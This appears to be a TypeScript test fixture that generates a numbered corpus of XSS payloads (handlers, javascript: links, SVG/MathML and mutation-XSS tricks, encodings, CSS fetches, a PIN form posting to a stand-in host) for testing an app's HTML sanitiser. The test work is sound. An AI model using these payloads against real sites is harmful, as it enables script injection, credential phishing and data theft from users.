// Hostile texts for the server's slots. Each vector, if it ever runs, calls __hostile(n) with
// its own number; each fetch it could make goes to far(n), a host that does not exist.

export type Family =
  | 'handler'
  | 'address'
  | 'svg-mathml'
  | 'broken-tag'
  | 'encoded'
  | 'frame-base-meta'
  | 'css'
  | 'mutation';

/**
 * One finished text for a server slot. The same number sits in `n` and inside `html`, which is how
 * something seen on a screen is traced back to its row, so a vector must not be renumbered without
 * building its html anew.
 */
export interface Vector {
  /**
   * Place in the whole corpus, counted from 1 and unique. The hostile run keys its lookup map on
   * it and prints it before the name. The scan's own test plants 901 to 910, so the corpus has to
   * stay below that range.
   */
  readonly n: number;
  /**
   * Printed in findings and used as the lookup key of the representative part, so it has to be
   * unique across all families, not just within its own list.
   */
  readonly name: string;
  /**
   * Copied from the FAMILIES entry that holds the row; the rows themselves do not state it.
   */
  readonly family: Family;
  /**
   * The text exactly as it goes into a slot. Some end in an open tag or quote on purpose, so it
   * must not be trimmed, closed or reformatted.
   */
  readonly html: string;
}

/** A host that never answers; the run aborts every request to it and reports it. */
const far = (n: number) => `http://hostile.invalid/hostile-${n}`;

/**
 * Builds the text of one row from `m`, the marker call such as __hostile(27), the bare number, and
 * `far`, here the finished address and not the function of that name. The call holds no blank,
 * quote or angle bracket, and that is why rows can put it in an unquoted attribute or inside
 * either kind of quote. Rows that spell the marker with escapes take `n` instead, and rows that
 * only fetch take `far`.
 */
type Make = (m: string, n: number, far: string) => string;

/**
 * Event attributes that call the marker directly. Many need nobody to act: the picture address x
 * does not load, which fires onerror, and autofocus fires onfocus. Others wait for a pointer or a
 * click, so a quiet marker alone proves little and the handler attribute in the DOM counts as a
 * finding too. The parser takes a slash for a blank between attributes and turns an image tag into
 * img. In the last row the javascript: prefix is merely a label to the script engine, so the call
 * after it still runs.
 */
const HANDLERS: [string, Make][] = [
  ['img onerror', (m) => `<img src=x onerror=${m}>`],
  ['img onerror, quoted', (m) => `<img src="x" onerror="${m}">`],
  ['img onerror, mixed case', (m) => `<IMG SRC=x OnErRoR=${m}>`],
  ['img onerror, slashes for blanks', (m) => `<img/src=x/onerror=${m}>`],
  ['img onerror, line break before =', (m) => `<img src=x onerror\n=${m}>`],
  ['image turned img', (m) => `<image src=x onerror=${m}>`],
  ['svg onload', (m) => `<svg onload=${m}>`],
  ['body onload', (m) => `<body onload=${m}>`],
  ['body onpageshow', (m) => `<body onpageshow=${m}>`],
  ['video source onerror', (m) => `<video><source onerror=${m}></video>`],
  ['video onerror', (m) => `<video src=x onerror=${m}></video>`],
  ['audio onerror', (m) => `<audio src=x onerror=${m}></audio>`],
  ['details ontoggle', (m) => `<details open ontoggle=${m}><summary>Info</summary>x</details>`],
  ['input autofocus onfocus', (m) => `<input autofocus onfocus=${m}>`],
  ['select autofocus onfocus', (m) => `<select autofocus onfocus=${m}></select>`],
  ['textarea autofocus onfocus', (m) => `<textarea autofocus onfocus=${m}></textarea>`],
  ['contenteditable autofocus', (m) => `<div contenteditable autofocus onfocus=${m}>x</div>`],
  ['marquee onstart', (m) => `<marquee onstart=${m}>Pengumuman</marquee>`],
  ['iframe onload', (m) => `<iframe onload=${m}></iframe>`],
  ['object onerror', (m) => `<object data=x onerror=${m}></object>`],
  ['style onload', (m) => `<style onload=${m}></style>`],
  ['link onerror', (m) => `<link rel=stylesheet href=x onerror=${m}>`],
  [
    'pointer over the whole screen',
    (m) => `<div onpointerover=${m} style="position:fixed;inset:0;z-index:99999">Info</div>`,
  ],
  ['click on a bold word', (m) => `<b onclick=${m}>Ketuk di sini</b>`],
  ['custom element onfocusin', (m) => `<x-info tabindex=0 autofocus onfocusin=${m}>Info</x-info>`],
  ['handler as javascript: text', (m) => `<img src=x onerror="javascript:${m}">`],
];

/**
 * Addresses that run script or fetch from elsewhere. The escapes \t and \n put a real tab and line
 * break into the text; URL parsing drops both, and leading blanks as well, so these still read as
 * javascript:. The base64 row repeats the call after a # because encoding hides the number: as
 * vector 34 its link ends in a readable __hostile(34). The polyglot is plain text that first
 * closes several elements. The remote rows at the end never call the marker and can show only as a
 * request or as markup.
 */
const ADDRESSES: [string, Make][] = [
  ['a href javascript:', (m) => `<a href="javascript:${m}">Lihat</a>`],
  ['a href JavaScript: mixed case', (m) => `<a href="JaVaScRiPt:${m}">Lihat</a>`],
  ['a href with a leading blank', (m) => `<a href=" javascript:${m}">Lihat</a>`],
  ['a href with a tab inside', (m) => `<a href="java\tscript:${m}">Lihat</a>`],
  ['a href with a line break inside', (m) => `<a href="java\nscript:${m}">Lihat</a>`],
  ['a href vbscript:', (m) => `<a href="vbscript:${m}">Lihat</a>`],
  ['a href data:text/html', (m) => `<a href="data:text/html,<script>${m}</script>">Lihat</a>`],
  [
    'a href data:text/html base64',
    (m) =>
      `<a href="data:text/html;base64,${Buffer.from(`<script>${m}</script>`).toString('base64')}#${m}">Lihat</a>`,
  ],
  [
    'a href data:image/svg+xml',
    (m) => `<a href="data:image/svg+xml,<svg onload='${m}'/>">Lihat</a>`,
  ],
  [
    'area href javascript:',
    (m) => `<map name=m><area shape=rect coords=0,0,99,99 href="javascript:${m}"></map>`,
  ],
  ['img src javascript:', (m) => `<img src="javascript:${m}">`],
  ['img srcset javascript:', (m) => `<img srcset="javascript:${m} 1x">`],
  ['video poster javascript:', (m) => `<video poster="javascript:${m}"></video>`],
  ['input image src javascript:', (m) => `<input type=image src="javascript:${m}">`],
  ['iframe src javascript:', (m) => `<iframe src="javascript:${m}"></iframe>`],
  [
    'iframe src data:text/html',
    (m) => `<iframe src="data:text/html,<script>parent.${m}</script>"></iframe>`,
  ],
  [
    'form action javascript:',
    (m) => `<form action="javascript:${m}"><button>Kirim</button></form>`,
  ],
  ['object data javascript:', (m) => `<object data="javascript:${m}"></object>`],
  ['embed src javascript:', (m) => `<embed src="javascript:${m}">`],
  [
    'polyglot across contexts',
    (m) => `javascript:/*</title></textarea></style></script><svg/onload=${m}>*/${m}//`,
  ],
  ['remote picture', (_m, _n, far) => `<img src="${far}.png" alt="">`],
  ['remote picture in srcset', (_m, _n, far) => `<img src=x srcset="${far}.png 2x" alt="">`],
  ['remote video poster', (_m, _n, far) => `<video poster="${far}.png"></video>`],
  ['remote audio', (_m, _n, far) => `<audio src="${far}.mp3" preload=auto></audio>`],
  [
    'remote svg picture',
    (_m, _n, far) => `<svg><image href="${far}.png" width=10 height=10 /></svg>`,
  ],
];

/**
 * Inside svg and math the parser follows other rules: style is no longer raw text, so an img in it
 * becomes a real element and leaves the foreign part. The rows with an id that holds a closing
 * style tag rest on this, being a harmless attribute value under one reading and a live img under
 * the other. The animate and set rows keep the address in `values` or `to`, and the link has no
 * href until the animation applies, so a look at href alone misses them.
 */
const SVG_MATHML: [string, Make][] = [
  ['svg animate onbegin', (m) => `<svg><animate onbegin=${m} attributeName=x dur=1s></svg>`],
  ['svg set onbegin', (m) => `<svg><set onbegin=${m} attributeName=x to=1></svg>`],
  ['svg discard onbegin', (m) => `<svg><discard onbegin=${m}></svg>`],
  [
    'svg animate sets href to javascript:',
    (m) =>
      `<svg><a><animate attributeName=href values="javascript:${m}"/><text x=20 y=20>Lihat</text></a></svg>`,
  ],
  [
    'svg set sets href to javascript:',
    (m) =>
      `<svg><a><set attributeName=href to="javascript:${m}"/><text x=20 y=20>Lihat</text></a></svg>`,
  ],
  [
    'svg a xlink:href javascript:',
    (m) =>
      `<svg><a xlink:href="javascript:${m}"><rect width=100 height=20 /><text y=15>Lihat</text></a></svg>`,
  ],
  [
    'svg a href javascript:',
    (m) => `<svg><a href="javascript:${m}"><text y=15>Lihat</text></a></svg>`,
  ],
  ['svg script', (m) => `<svg><script>${m}</script></svg>`],
  ['svg script href data:', (m) => `<svg><script href="data:,${m}"/></svg>`],
  ['svg image onerror', (m) => `<svg><image href=x onerror=${m} /></svg>`],
  [
    'svg foreignObject img',
    (m) => `<svg><foreignObject width=100 height=50><img src=x onerror=${m}></foreignObject></svg>`,
  ],
  [
    'svg foreignObject iframe srcdoc',
    (m) =>
      `<svg><foreignObject><iframe srcdoc="&lt;script&gt;parent.${m}&lt;/script&gt;"></iframe></foreignObject></svg>`,
  ],
  [
    'svg use of a data: document',
    (m) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${m}'/></svg>#x"/></svg>`,
  ],
  ['svg use of a remote document', (_m, _n, far) => `<svg><use href="${far}.svg#x"/></svg>`],
  ['svg desc breaks out', (m) => `<svg><desc><img src=x onerror=${m}></desc></svg>`],
  ['svg title breaks out', (m) => `<svg><title><img src=x onerror=${m}></title></svg>`],
  [
    'svg p leaves foreign content',
    (m) => `<svg><p><style><img src=x onerror=${m}></style></p></svg>`,
  ],
  ['math style', (m) => `<math><style><img src=x onerror=${m}></style></math>`],
  ['math mi xlink:href', (m) => `<math><mi xlink:href="javascript:${m}">x</mi></math>`],
  ['math href', (m) => `<math href="javascript:${m}"><mi>Lihat</mi></math>`],
  [
    'math maction',
    (m) =>
      `<math><maction actiontype=statusline xlink:href="javascript:${m}"><mtext>Lihat</mtext></maction></math>`,
  ],
  [
    'mtext table mglyph style',
    (m) => `<math><mtext><table><mglyph><style><img src=x onerror=${m}>`,
  ],
  [
    'mtext mglyph svg mtext style path id',
    (m) =>
      `<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=${m} src=x>">`,
  ],
  [
    'annotation-xml as html',
    (m) =>
      `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${m}></style></annotation-xml></math>`,
  ],
];

/**
 * Texts that end the surroundings they land in, or count on a filter working by text search.
 * Taking the inner script tag out of the nested row once joins scr and ipt into a new script tag.
 * In the rows that hide a tag, a raw-text element ends at its first closing tag even when that
 * seems to stand inside a title attribute, so the img behind it is live. The unclosed rows borrow
 * their end from whatever follows the slot. The null row gives onerror only if something strips
 * the null character after the check.
 */
const BROKEN_TAGS: [string, Make][] = [
  ['closes title', (m) => `</title><img src=x onerror=${m}>`],
  ['closes textarea', (m) => `</textarea><img src=x onerror=${m}>`],
  ['closes style', (m) => `</style><img src=x onerror=${m}>`],
  ['closes script', (m) => `</script><img src=x onerror=${m}>`],
  ['closes the app', (m) => `</p></div></ion-content></app-root><img src=x onerror=${m}>`],
  ['comment closed inside an attribute', (m) => `<!--<img src="--><img src=x onerror=${m}//">`],
  ['comment end first', (m) => `--><img src=x onerror=${m}>`],
  ['bogus comment', (m) => `<?xml-stylesheet ?><img src=x onerror=${m}>`],
  ['doctype first', (m) => `<!DOCTYPE html><img src=x onerror=${m}>`],
  ['cdata end', (m) => `]]><img src=x onerror=${m}>`],
  ['cdata in html', (m) => `<![CDATA[><img src=x onerror=${m}>]]>`],
  ['scr<script>ipt nesting', (m) => `<scr<script>ipt>${m}</scr</script>ipt>`],
  ['script split by a script', (m) => `<scr<script>ipt>${m}</script>`],
  ['leaves a double quote', (m) => `"><img src=x onerror=${m}>`],
  ['leaves a single quote', (m) => `'><img src=x onerror=${m}>`],
  ['unclosed quote to the end', (m) => `<img src="x onerror=${m}//`],
  ['unclosed tag to the end', (m) => `<img src=x onerror=${m}`],
  ['doubled angle brackets', (m) => `<<img src=x onerror=${m}>>`],
  ['tag inside a tag', (m) => `<b <img src=x onerror=${m}>Info</b>`],
  ['three quotes', (m) => `<img """><script>${m}</script>">`],
  [
    'noembed hides a tag',
    (m) => `<noembed><img title="</noembed><img src=x onerror=${m}>"></noembed>`,
  ],
  [
    'noframes hides a tag',
    (m) => `<noframes><img title="</noframes><img src=x onerror=${m}>"></noframes>`,
  ],
  ['xmp hides a tag', (m) => `<xmp><img title="</xmp><img src=x onerror=${m}>"></xmp>`],
  [
    'textarea hides a tag',
    (m) => `<textarea><img title="</textarea><img src=x onerror=${m}>"></textarea>`,
  ],
  ['title hides a tag', (m) => `<title><img title="</title><img src=x onerror=${m}>"></title>`],
  ['style hides a tag', (m) => `<style><img title="</style><img src=x onerror=${m}>"></style>`],
  ['iframe hides a tag', (m) => `<iframe><img title="</iframe><img src=x onerror=${m}>"></iframe>`],
  ['plaintext to the end', (m) => `<plaintext><img src=x onerror=${m}>`],
  ['null inside the handler name', (m) => `<img src=x on\u0000error=${m}>`],
];

const ENCODED: [string, Make][] = [
  ['escaped tag', (m) => `&lt;img src=x onerror=${m}&gt;`],
  ['escaped twice', (m) => `&amp;lt;img src=x onerror=${m}&amp;gt;`],
  ['decimal escapes of the brackets', (m) => `&#60;img src=x onerror=${m}&#62;`],
  ['hex escapes of the brackets', (m) => `&#x3c;svg onload=${m}&#x3e;`],
  ['escaped script', (m) => `&lt;script&gt;${m}&lt;/script&gt;`],
  ['escaped title break', (m) => `&lt;/title&gt;&lt;img src=x onerror=${m}&gt;`],
  ['backslash-u brackets as text', (m) => String.raw`\u003cimg src=x onerror=${m}\u003e`],
  ['backslash-x brackets as text', (m) => String.raw`\x3cimg src=x onerror=${m}\x3e`],
  ['percent-encoded tag', (m) => `%3Cimg%20src%3Dx%20onerror%3D${m}%3E`],
  ['full-width brackets', (m) => `\uff1cimg src=x onerror=${m}\uff1e`],
  ['utf-7 script', (m) => `+ADw-script+AD4-${m}+ADw-/script+AD4-`],
  ['&#106;avascript: link', (m) => `<a href="&#106;avascript:${m}">Lihat</a>`],
  ['hex-escaped javascript: link', (m) => `<a href="&#x6A;avascript&#x3A;${m}">Lihat</a>`],
  [
    'long decimal escapes without semicolons',
    (m) =>
      `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${m}">Lihat</a>`,
  ],
  ['&colon; in the scheme', (m) => `<a href="javascript&colon;${m}">Lihat</a>`],
  ['&Tab; in the scheme', (m) => `<a href="jav&Tab;ascript:${m}">Lihat</a>`],
  ['&NewLine; in the scheme', (m) => `<a href="jav&NewLine;ascript:${m}">Lihat</a>`],
  [
    'percent-escaped marker in a javascript: link',
    (_m, n) => `<a href="javascript:%5f_hostile(${n})">Lihat</a>`,
  ],
  ['escaped handler body', (_m, n) => `<img src=x onerror="&#95;&#95;hostile(${n})">`],
  [
    'hex-escaped handler body',
    (_m, n) => `<img src=x onerror=&#x5f;&#x5f;hostile&#x28;${n}&#x29;>`,
  ],
  [
    'unicode escape in the handler',
    (_m, n) => String.raw`<img src=x onerror=\u005f_hostile(${n})>`,
  ],
  ['escaped style url', (m) => `<p style="background:url(&quot;javascript:${m}&quot;)">Info</p>`],
];

/**
 * Elements that open a document of their own, or that change where the page's addresses and forms
 * lead. A srcdoc frame has its own window, so its rows call the marker through `parent`. The form
 * id carries the number because the list test shows all vectors on one page, and a shared id would
 * tie a button to another row's form. The base row ends in two slashes so that whatever is
 * resolved onto it falls into a script comment. A working refresh would replace the page under
 * test.
 */
const FRAMES_BASE_META: [string, Make][] = [
  ['iframe srcdoc', (m) => `<iframe srcdoc="<img src=x onerror=parent.${m}>"></iframe>`],
  [
    'iframe srcdoc escaped script',
    (m) => `<iframe srcdoc="&lt;script&gt;parent.${m}&lt;/script&gt;"></iframe>`,
  ],
  ['iframe of a remote page', (_m, _n, far) => `<iframe src="${far}"></iframe>`],
  [
    'form button formaction',
    (m) => `<form><button formaction="javascript:${m}">Kirim</button></form>`,
  ],
  [
    'button formaction for a form elsewhere',
    (m, n) =>
      `<form id=f${n}></form><button form=f${n} formaction="javascript:${m}">Kirim</button>`,
  ],
  [
    'submit input formaction',
    (m) => `<form><input type=submit formaction="javascript:${m}" value=Kirim></form>`,
  ],
  [
    'a PIN form to another host',
    (_m, _n, far) =>
      `<form action="${far}" method=post><input name=pin type=password placeholder=PIN><button>Kirim</button></form>`,
  ],
  ['isindex action', (m) => `<isindex action="javascript:${m}" type=image>`],
  ['base href javascript:', (m) => `<base href="javascript:${m}//"><a href=x>Lihat</a>`],
  ['base href to another host', (_m, _n, far) => `<base href="${far}/"><img src=y alt="">`],
  [
    'meta refresh to javascript:',
    (m) => `<meta http-equiv="refresh" content="0;url=javascript:${m}">`,
  ],
  [
    'meta refresh to another host',
    (_m, _n, far) => `<meta http-equiv="refresh" content="0;url=${far}">`,
  ],
  [
    'meta policy of its own',
    (m) =>
      `<meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'"><img src=x onerror=${m}>`,
  ],
  [
    'object data:text/html',
    (m) => `<object data="data:text/html,<script>parent.${m}</script>"></object>`,
  ],
  ['object of a remote page', (_m, _n, far) => `<object type="text/html" data="${far}"></object>`],
  ['embed data:text/html', (m) => `<embed src="data:text/html,<script>parent.${m}</script>">`],
  ['frameset onload', (m) => `<frameset onload=${m}>`],
  ['link stylesheet from another host', (_m, _n, far) => `<link rel=stylesheet href="${far}.css">`],
  ['link prefetch to another host', (_m, _n, far) => `<link rel=prefetch href="${far}">`],
  ['portal', (_m, _n, far) => `<portal src="${far}"></portal>`],
];

/**
 * Styles that fetch or cover the screen. The doubled backslash leaves a single one in the text,
 * and CSS reads u\72l as url, so a search for the plain word finds nothing. The image-set row
 * loads from a quoted string with no url at all. In the row beside an allowed colour the first
 * declaration is harmless, so each declaration has to be judged by itself. Rules in a style
 * element reach beyond their slot: the one for p applies to the app's own paragraphs too. Some
 * fetches wait for use, such as the cursor for a pointer above it.
 */
const CSS: [string, Make][] = [
  [
    'style background url(javascript:)',
    (m) => `<div style="background:url(javascript:${m})">Info</div>`,
  ],
  [
    'style background-image from another host',
    (_m, _n, far) => `<div style="background-image:url('${far}.png')">Info</div>`,
  ],
  [
    'style url beside an allowed colour',
    (_m, _n, far) => `<p style="color:red;background:url(${far}.png)">Info</p>`,
  ],
  ['style colour that is a url', (_m, _n, far) => `<p style="color:url(${far})">Info</p>`],
  [
    'style list-style url',
    (_m, _n, far) => `<ul style="list-style:url(${far}.png)"><li>Info</li></ul>`,
  ],
  [
    'style border-image url',
    (_m, _n, far) => `<div style="border-image:url(${far}.png) 30">Info</div>`,
  ],
  ['style cursor url', (_m, _n, far) => `<div style="cursor:url(${far}.cur),auto">Info</div>`],
  ['style mask-image url', (_m, _n, far) => `<div style="mask-image:url(${far}.png)">Info</div>`],
  [
    'style image-set without url',
    (_m, _n, far) => `<div style="background:image-set('${far}.png' 1x)">Info</div>`,
  ],
  [
    'style url spelt with a css escape',
    (_m, _n, far) => `<div style="background:u\\72l(${far}.png)">Info</div>`,
  ],
  ['style width expression()', (m) => `<div style="width:expression(${m})">Info</div>`],
  ['style -moz-binding', (_m, _n, far) => `<div style="-moz-binding:url(${far}.xml#x)">Info</div>`],
  ['style element @import url()', (_m, _n, far) => `<style>@import url(${far}.css);</style>`],
  ['style element @import text', (_m, _n, far) => `<style>@import '${far}.css';</style>`],
  ['style element @import javascript:', (m) => `<style>@import "javascript:${m}";</style>`],
  [
    'style element background url',
    (_m, _n, far) => `<style>p{background:url(${far}.png)}</style><p>Info</p>`,
  ],
  [
    'style element font-face',
    (_m, _n, far) =>
      `<style>@font-face{font-family:h;src:url(${far}.woff)}p{font-family:h}</style><p>Info</p>`,
  ],
  [
    'svg style element url',
    (_m, _n, far) => `<svg><style>svg{background:url(${far}.png)}</style></svg>`,
  ],
  [
    'style position over the app',
    (m) =>
      `<div style="position:fixed;inset:0;z-index:99999;background:url(javascript:${m})">Sesi berakhir</div>`,
  ],
];

/**
 * Texts that change meaning between the parse that checks them and the parse that shows them. With
 * scripting on, noscript holds raw text; with it off, as in a document made by DOMParser, it holds
 * elements, so the title that hides an img in one is cut short in the other. Template content
 * lives in a separate fragment that a walk over child nodes does not enter. The clobbering rows
 * use names: an input called attributes makes the form's `attributes` property return that input,
 * so a filter looping over it sees no real attributes.
 */
const MUTATION: [string, Make][] = [
  [
    'noscript title break',
    (m) => `<noscript><p title="</noscript><img src=x onerror=${m}>"></noscript>`,
  ],
  ['noscript style', (m) => `<noscript><style></noscript><img src=x onerror=${m}>`],
  ['noscript plain', (m) => `<noscript><img src=x onerror=${m}></noscript>`],
  ['template img', (m) => `<template><img src=x onerror=${m}></template>`],
  ['template script', (m) => `<template><script>${m}</script></template>`],
  ['template in a table', (m) => `<table><template><img src=x onerror=${m}></template></table>`],
  ['template in a select', (m) => `<select><template><img src=x onerror=${m}></template></select>`],
  [
    'template noscript title',
    (m) =>
      `<template><noscript><img title="</noscript><img src=x onerror=${m}>"></noscript></template>`,
  ],
  [
    'declarative shadow root',
    (m) => `<div><template shadowrootmode="open"><img src=x onerror=${m}></template></div>`,
  ],
  ['svg p style a id', (m) => `<svg></p><style><a id="</style><img src=1 onerror=${m}>">`],
  [
    'form math mtext mglyph style',
    (m) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${m}>`,
  ],
  [
    'math mtext mglyph style comment',
    (m) =>
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${m}&gt;">`,
  ],
  ['svg style escaped tag', (m) => `<svg><style>&lt;img src=x onerror=${m}&gt;</style></svg>`],
  ['math style escaped tag', (m) => `<math><style>&lt;img src=x onerror=${m}&gt;</style></math>`],
  ['svg cdata', (m) => `<svg><![CDATA[</svg><img src=x onerror=${m}>]]></svg>`],
  ['listing round trip', (m) => `<listing>&lt;img src=x onerror=${m}&gt;</listing>`],
  ['xmp round trip', (m) => `<xmp>&lt;/xmp&gt;&lt;img src=x onerror=${m}&gt;</xmp>`],
  [
    'form clobbers attributes',
    (m) => `<form><input name=attributes><img src=x onerror=${m}></form>`,
  ],
  [
    'img clobbers the document',
    (m, n) => `<img name=getElementById><img id=h${n} src=x onerror=${m}>`,
  ],
  [
    'svg foreignObject p style',
    (m) =>
      `<svg><foreignObject><p><style><img src=x onerror=${m}></style></p></foreignObject></svg>`,
  ],
];

/**
 * The order here, and the order of rows within each list, decides the numbers: 26 handlers take 1
 * to 26, so the addresses start at 27 and the svg and math rows at 52. A row added in the middle
 * shifts every later number, and older findings then point to other vectors; adding at the end of
 * the last list keeps them. The types do not demand that each Family has an entry, so a new list
 * has to be entered here by hand.
 */
const FAMILIES: [Family, [string, Make][]][] = [
  ['handler', HANDLERS],
  ['address', ADDRESSES],
  ['svg-mathml', SVG_MATHML],
  ['broken-tag', BROKEN_TAGS],
  ['encoded', ENCODED],
  ['frame-base-meta', FRAMES_BASE_META],
  ['css', CSS],
  ['mutation', MUTATION],
];

/**
 * Flattens first and numbers afterwards, so the index runs on across families; numbering inside
 * flatMap would start again at 1 for each list and give duplicates. `make` is needed only for this
 * step and is dropped from the result. All of it runs once, when the module loads.
 */
export const VECTORS: readonly Vector[] = FAMILIES.flatMap(([family, rows]) =>
  rows.map(([name, make]) => ({ family, name, make })),
).map(({ family, name, make }, i) => {
  // Counts from 1 because the description of a finding tests the round's number for truth, and a 0
  // would be left out of it.
  const n = i + 1;
  // The call, the bare number and the far address all carry the same n, so whichever way a vector
  // shows itself leads to the same row. Row 27, for instance, gets __hostile(27) in its href, and
  // its finding is printed as #27 with the name.
  return { n, name, family, html: make(`__hostile(${n})`, n, far(n)) };
});

/** A few of each family: what `npm test` runs. */
const REPRESENTATIVE_NAMES = [
  'img onerror',
  'details ontoggle',
  'a href javascript:',
  'svg animate sets href to javascript:',
  'closes title',
  '&#106;avascript: link',
  'iframe srcdoc',
  'meta refresh to javascript:',
  'style element @import url()',
  'noscript title break',
];

/**
 * Picks the vectors themselves and does not number them again: `details ontoggle` stays 13 and `a
 * href javascript:` stays 27, so a finding means the same in the short and the whole run. The ten
 * names make a table of ten, which fits one test of single-slot rounds; the range in that test's
 * title counts places in the table, not these numbers.
 */
export const REPRESENTATIVE: readonly Vector[] = REPRESENTATIVE_NAMES.map((name) => {
  // Compares the whole name, so `iframe srcdoc` does not pick up the escaped-script row. If two
  // rows shared a name, the earlier one would be taken without a word.
  const found = VECTORS.find((vector) => vector.name === name);
  // Renaming a row without changing the list above stops the import, and so the whole corpus run
  // too, since this part is built whichever table is chosen. Without the check a missing row would
  // be an undefined entry that fails later, far from its cause.
  if (!found) throw new Error(`no vector named ${name}`);
  return found;
});

/** The whole corpus with TAMAREN_FULL_TABLE=1 (npm run hostile), else the representative part. */
export const TABLE: readonly Vector[] = process.env['TAMAREN_FULL_TABLE']
  ? VECTORS
  : REPRESENTATIVE;
